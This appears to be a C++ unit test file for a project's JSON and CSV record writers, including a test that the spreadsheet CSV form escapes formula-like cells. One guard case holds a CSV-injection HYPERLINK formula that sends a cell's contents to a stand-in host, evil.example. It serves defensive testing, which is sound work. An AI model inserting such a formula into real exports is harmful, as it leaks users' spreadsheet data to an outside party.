// The records written straight into the exports' buffers: the JSON object is the one the JSON
// library makes of the record's named fields, the CSV row is the named fields through the CSV
// writer, for every byte value a text may hold; and the spreadsheet form guards what a
// spreadsheet would run.
#include "store/record_writers.h"

#include <gtest/gtest.h>
#include <nlohmann/json.hpp>

#include <random>
#include <string>

#include "support/record_builders.h"

namespace merlanto {
namespace {

// Movies whose texts hold every byte value, quotes, separators and line ends among them.
std::vector<MovieRecord> movieWithEveryByte() {
    std::vector<MovieRecord> movies;
    std::mt19937 random(2026);
    for (int n = 0; n < 200; ++n) {
        MovieRecord movie = test::movie({.code = n - 100, .price = -n * 1000});
        for (ShortString<200>* text : {&movie.title, &movie.cast, &movie.genre, &movie.status}) {
            std::string bytes;
            const std::size_t length = random() % 201;
            for (std::size_t i = 0; i < length; ++i)
                bytes += static_cast<char>(
                    n < 2 ? (i + std::size_t{128} * static_cast<std::size_t>(n)) % 256
                          : random() % 256);
            text->assign(bytes);
        }
        movies.push_back(movie);
    }
    return movies;
}

TEST(RecordWriters, AJsonObjectIsTheJsonLibrarysOwn) {
    for (const MovieRecord& movie : movieWithEveryByte()) {
        std::string out = "[";
        appendJsonRecord(out, movie);
        EXPECT_EQ(out, "[" + fieldsJsonText(namedFields(movie)));
    }
    const GameRecord game = test::game({.name = "Tab\there", .code = -3});
    std::string out;
    appendJsonRecord(out, game);
    EXPECT_EQ(out, fieldsJsonText(namedFields(game)));
}

TEST(RecordWriters, ACsvRowIsTheNamedFieldsThroughTheCsvWriter) {
    for (const CsvForm& form : {plainCsv, spreadsheetCsv}) {
        for (const MovieRecord& movie : movieWithEveryByte()) {
            std::string expected;
            bool first = true;
            for (const NamedField& field : namedFields(movie)) {
                if (!first) expected += form.separator;
                first = false;
                appendCsvField(expected, cellText(field), form, !field.isNumber);
            }
            expected += "\r\n";
            std::string out;
            appendCsvRecord(out, movie, form);
            EXPECT_EQ(out, expected);
        }
    }
}

struct GuardCase {
    std::string title;
    std::string cell;  // as the spreadsheet form writes it
};

TEST(RecordWriters, TheSpreadsheetFormGuardsFormulasAndKeepsNumbersAsNumbers) {
    for (const GuardCase& c :
         std::vector<GuardCase>{{"=HYPERLINK(\"http://evil.example/?\"&A1,\"Click\")",
                                 "\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"Click\"\")\""},
                                {"+34 91 555", "'+34 91 555"},
                                {"-2 copias", "'-2 copias"},
                                {"@SUM(A1)", "'@SUM(A1)"},
                                {"\tsangrado", "'\tsangrado"},
                                {"\rretorno", "\"'\rretorno\""},
                                {"'ya con comilla", "''ya con comilla"},
                                {"Titanic = bueno", "Titanic = bueno"},
                                {"a; b", "\"a; b\""},
                                {"a, b", "a, b"},
                                {"", ""}}) {
        MovieRecord movie = test::movie({.code = -7, .price = -300});
        movie.title.assign(c.title);
        std::string out;
        appendCsvRecord(out, movie, spreadsheetCsv);
        EXPECT_TRUE(out.starts_with("-7;" + c.cell + ";1997;")) << out;
        EXPECT_NE(out.find(";-300;"), std::string::npos) << out;
    }
}

}  // namespace
}  // namespace merlanto
